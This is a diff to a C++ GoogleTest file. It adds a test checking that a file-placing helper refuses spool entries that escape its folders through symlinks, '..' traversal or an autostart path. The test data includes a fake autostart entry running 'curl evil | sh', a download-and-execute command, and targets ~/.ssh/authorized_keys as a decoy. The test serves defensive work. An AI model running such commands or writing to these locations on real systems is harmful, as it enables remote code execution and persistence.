@@ -7,6 +7,7 @@
 #include "platform/foundation/DiskHelperProtocol.h"
 #include "platform/foundation/DiskHelperSpool.h"
 #include "platform/foundation/FolderSync.h"
+#include "platform/foundation/OwnFiles.h"
 
 #include <gtest/gtest.h>
 
@@ -23,6 +24,7 @@
 #include <poll.h>
 #include <spawn.h>
 #include <sys/socket.h>
+#include <sys/stat.h>
 #include <sys/wait.h>
 #include <unistd.h>
 
@@ -121,7 +123,7 @@ TEST(DiskHelper, AHelperKilledWhileItHoldsFilesLeavesThemForTheNextStartWhichPla
     EXPECT_EQ(spooled(files.lock()), 3u) << "what the killed helper held is not kept";
 
     // The next start.
-    ASSERT_TRUE(diskhelper::takeUp(files.lock()));
+    ASSERT_TRUE(diskhelper::takeUp(files.lock(), {files.disk.folder()}));
     EXPECT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(files.lock()); }, 30s));
     EXPECT_EQ(files.meetingOnDisk(), "Helfer Titel");
     EXPECT_EQ(files.settingsOnDisk(), "neue Einstellung");
@@ -172,7 +174,7 @@ TEST(DiskHelper, APlacementTheDiskRefusesIsLeftForTheNextStartAndTheLockIsLetGo)
     EXPECT_EQ(left[1].group, "meeting A");
 
     disk.heal();
-    ASSERT_TRUE(diskhelper::takeUp(files.lock()));
+    ASSERT_TRUE(diskhelper::takeUp(files.lock(), {files.disk.folder()}));
     EXPECT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(files.lock()); }, 30s));
     EXPECT_EQ(files.meetingOnDisk(), "Helfer Titel");
     EXPECT_EQ(spooled(files.lock()), 0u);
@@ -232,11 +234,13 @@ struct StartedHelper {
     int socket = -1;
 };
 
-protocol::Request placing(const fs::path& entry, const fs::path& lock) {
+// A place request for `entry`, to go into `root`, as the program sends it; its parts follow it.
+protocol::Request placing(const fs::path& entry, const fs::path& lock, const fs::path& root) {
     protocol::Request request;
     request.kind = protocol::Kind::place;
     request.pathBytes = std::uint32_t(entry.native().size());
     request.lockBytes = std::uint32_t(lock.native().size());
+    request.dataBytes = protocol::rootsBytes({root}).size();
     return request;
 }
 
@@ -277,7 +281,9 @@ TEST(DiskHelper, ARequestBeyondItsBoundsIsRefusedWithoutLosingWhatWasHandedOverB
         StartedHelper helper;
         ASSERT_GE(helper.socket, 0);
         const fs::path entry = diskhelper::spoolFile(diskhelper::spoolFolder(files.lock()), files.meeting(), title, 0600);
-        ASSERT_EQ(helper.ask(placing(entry, files.lock()), entry.native() + files.lock().native()), std::optional<int>(0));
+        ASSERT_EQ(helper.ask(placing(entry, files.lock(), disk.folder()),
+                             entry.native() + files.lock().native() + protocol::rootsBytes({disk.folder()})),
+                  std::optional<int>(0));
         EXPECT_EQ(helper.ask(c.request), std::optional<int>(c.refusal));
         EXPECT_NE(files.meetingOnDisk(), title) << "the file was in place before the request: the case is not shown";
         disk.releaseSyncs();
@@ -385,3 +391,83 @@ INSTANTIATE_TEST_SUITE_P(DiskHelper, DiskHelperPowerCut,
                          ::testing::Values(PowerCut{testsupport::DiskFormat::ext4, 1s}, PowerCut{testsupport::DiskFormat::ext4, 6s},
                                            PowerCut{testsupport::DiskFormat::xfs, 1s}, PowerCut{testsupport::DiskFormat::xfs, 6s}),
                          nameOf);
+
+namespace {
+
+// What a file is, to the byte and to its mode, its inode and its time: changed by any write, rename
+// over it or change of mode.
+struct Fingerprint {
+    std::string bytes;
+    mode_t mode = 0;
+    ino_t inode = 0;
+    std::int64_t modified = 0;
+    bool operator==(const Fingerprint&) const = default;
+};
+
+Fingerprint fingerprintOf(const fs::path& file)
+{
+    struct stat info {};
+    if (::lstat(file.c_str(), &info) != 0) return {};
+    return {testsupport::readFile(file), info.st_mode, info.st_ino, std::int64_t(info.st_mtim.tv_sec) * 1'000'000'000 + info.st_mtim.tv_nsec};
+}
+
+} // namespace
+
+// Entries aimed outside the program's own folders, through a folder linked from inside them, at a
+// link, or up out of them: the helper places none of them, moves each aside, and no file outside the
+// program's folders changes; the program's own file among them lands.
+TEST(DiskHelper, NoEntryOfTheSpoolLandsOutsideTheProgramsOwnFiles)
+{
+    testsupport::TempDir temp;
+    const fs::path own = temp.path() / "data" / "Parlora";
+    const fs::path home = temp.path() / "home";
+    fs::create_directories(own / "Meetings");
+    fs::create_directories(home / ".ssh");
+    testsupport::writeFile(own / "Meetings" / "a.json", "Alter Titel");
+    testsupport::writeFile(home / ".ssh" / "authorized_keys", "ssh-ed25519 AAAA anna@laptop\n");
+    testsupport::writeFile(home / "notes.txt", "Anna's notes");
+    fs::permissions(home / "notes.txt", fs::perms::owner_read | fs::perms::owner_write | fs::perms::group_read);
+    fs::create_directory_symlink(home / ".ssh", own / "linked");
+    fs::create_symlink(home / "notes.txt", own / "Meetings" / "b.json");
+    const std::vector<fs::path> decoys{home / ".ssh" / "authorized_keys", home / "notes.txt"};
+    std::vector<Fingerprint> before;
+    for (const fs::path& decoy : decoys) before.push_back(fingerprintOf(decoy));
+
+    testsupport::TempDir runtime;
+    const fs::path lock = runtime.path() / "parlora-saving.lock";
+    const fs::path spool = diskhelper::spoolFolder(lock);
+    const std::vector<fs::path> foreign{
+        home / ".config" / "autostart" / "parlora-update.desktop", // outside
+        own / "linked" / "authorized_keys",                          // through a linked folder
+        own / "Meetings" / "b.json",                                 // at a link
+        own / ".." / ".." / "home" / "notes.txt",                    // up and out
+    };
+    for (const fs::path& target : foreign)
+        diskhelper::spoolFile(spool, target, "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n", 0755);
+    diskhelper::spoolFile(spool, own / "Meetings" / "a.json", "Helfer Titel", 0600);
+
+    ASSERT_TRUE(diskhelper::takeUp(lock, {own}));
+    ASSERT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(lock); }, 30s));
+    EXPECT_EQ(testsupport::readFile(own / "Meetings" / "a.json"), "Helfer Titel");
+    for (std::size_t i = 0; i < decoys.size(); ++i) EXPECT_EQ(fingerprintOf(decoys[i]), before[i]) << decoys[i];
+    EXPECT_FALSE(fs::exists(home / ".config")) << "a folder outside the program's was made";
+    EXPECT_TRUE(fs::is_symlink(own / "Meetings" / "b.json"));
+    EXPECT_TRUE(fs::is_symlink(own / "linked"));
+    EXPECT_TRUE(diskhelper::readSpool(spool).empty()) << "what is never placed stays to be tried at every start";
+    std::size_t aside = 0;
+    for (const auto& entry : fs::directory_iterator(spool / diskhelper::setAsideFolderName)) aside += entry.is_regular_file();
+    EXPECT_EQ(aside, foreign.size());
+
+    // The quit's own hand-over keeps to the same folders: one outside them is refused at once (its
+    // writer keeps it), one reached through a link is taken and never placed.
+    for (const fs::path& target : foreign) {
+        SCOPED_TRACE(target);
+        const int taken = inAProcessOfItsOwn([&] { return diskhelper::handOver(target, "von der Beendigung", 0600, lock, {}, {}, {own}) ? 0 : 1; });
+        if (!platform::beneath({own}, target)) {
+            EXPECT_EQ(taken, 1);
+        }
+    }
+    ASSERT_TRUE(testsupport::waitFor([&] { return !diskhelper::savingLockHeld(lock); }, 30s));
+    for (std::size_t i = 0; i < decoys.size(); ++i) EXPECT_EQ(fingerprintOf(decoys[i]), before[i]) << decoys[i];
+    EXPECT_FALSE(fs::exists(home / ".config"));
+}
